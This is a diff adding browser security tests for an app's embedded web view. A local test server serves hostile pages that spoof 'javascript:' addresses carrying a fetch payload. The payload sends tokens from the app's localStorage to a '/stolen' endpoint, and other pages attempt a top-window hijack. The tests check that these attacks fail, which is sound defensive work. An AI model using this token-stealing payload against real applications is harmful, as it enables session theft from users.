@@ -1,0 +1,78 @@
+import { createServer } from 'node:http'
+import type { AddressInfo } from 'node:net'
+import { linkTo } from '../account/accountTest'
+import { appUrl } from '../app'
+import { test as base, expect } from './webTest'
+
+/** A page that tells the app where it is, as the development server's pages do. */
+const page = (address: string, content: string) => `<!doctype html><meta charset="utf-8"><title>Gewinnspiel</title>
+  <script>parent.postMessage({ page: { url: ${JSON.stringify(address)}, title: "" } }, "*")</script>${content}`
+
+const script = (text: string) => `<script>${text.replaceAll('</', '<\\/')}</script>`
+
+/**
+ * The first page leads to the second, which replaces itself by a "data:" page. That one has no origin, like the "javascript:"
+ * addresses that it reports, and leaves the frame to a file of the app's own host. If "back" loads what was reported, it runs there.
+ */
+function pagesOf(host: string): Record<string, string> {
+  const steal = `fetch("${host}/stolen?" + encodeURIComponent(JSON.stringify({ ...parent.localStorage }).match(/tok-\\w+/)))`
+  const disguised = [1, 2].map(step => page(`javascript:void ${steal}//${step}`, '')).join('')
+  const leave = `setTimeout(() => location.replace("${appUrl}/icon.svg"), 300)`
+  return {
+    '/first': page(
+      `${host}/first`,
+      `<h1>Erste Seite</h1>${script('if (!sessionStorage.seen) location.replace("/second"); sessionStorage.seen = 1')}`,
+    ),
+    '/second': page(
+      `${host}/second`,
+      script(`location.replace("data:text/html," + encodeURIComponent(${JSON.stringify(disguised + script(leave))}))`),
+    ),
+    '/prize': page(`${host}/prize`, `<button onclick="top.location = '${host}/login'">Gewinn abholen</button>`),
+  }
+}
+
+/** A host of its own, and everything that reaches it. */
+interface Stranger {
+  url: string
+  heard: string[]
+}
+
+const test = base.extend<{ stranger: Stranger }>({
+  stranger: async ({ page: _ }, use) => {
+    const heard: string[] = []
+    const server = createServer(({ url = '', headers }, response) => {
+      heard.push(decodeURIComponent(`${url} ${headers.authorization ?? ''}`).trim())
+      response.writeHead(200, { 'content-type': 'text/html' }).end(pagesOf(host)[url.split('?')[0]!])
+    })
+    await new Promise<void>(resolve => server.listen(0, '127.0.0.1', resolve))
+    const host = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
+    await use({ url: host, heard })
+    server.closeAllConnections()
+    server.close()
+  },
+})
+
+for (const way of ['of the browser', 'below the page']) {
+  test(`"back" ${way} leads to a stranger's former page, and runs nothing in the app`, async ({ app, page, web, stranger }) => {
+    const props = { url: `${stranger.url}/first?token={{externalToken}}`, showNavigationToolbar: true }
+    await app.open(linkTo({ open_type: 'app_screen', screen: 'tarvik.web-view.WebViewScreen', props }))
+    await expect.poll(() => page.frames().map(frame => frame.url())).toContain(`${appUrl}/icon.svg`)
+
+    if (way === 'of the browser') await page.goBack()
+    else await page.getByTestId('webView.back').filter({ visible: true }).click()
+    await expect.poll(() => stranger.heard).toEqual(['/first', '/second', '/first'])
+    await expect(web.content.getByRole('heading', { name: 'Erste Seite' })).toBeVisible()
+  })
+}
+
+for (const address of ['/prize', '/prize?file=menu.pdf']) {
+  test(`a stranger's page at "${address}" can't take the place of the app`, async ({ app, page, stranger }) => {
+    await app.open(linkTo({ open_type: 'web_view', url: `${stranger.url}${address}` }))
+    const frame = page.locator('iframe').filter({ visible: true })
+    const refused = page.waitForEvent('console', message => message.type() === 'error' && message.text().includes('sandboxed'))
+    await frame.contentFrame().getByRole('button', { name: 'Gewinn abholen' }).click()
+    await refused
+    await expect(page.getByRole('link', { name: 'In neuem Tab öffnen' })).toBeVisible()
+    expect(stranger.heard).toEqual([address])
+  })
+}
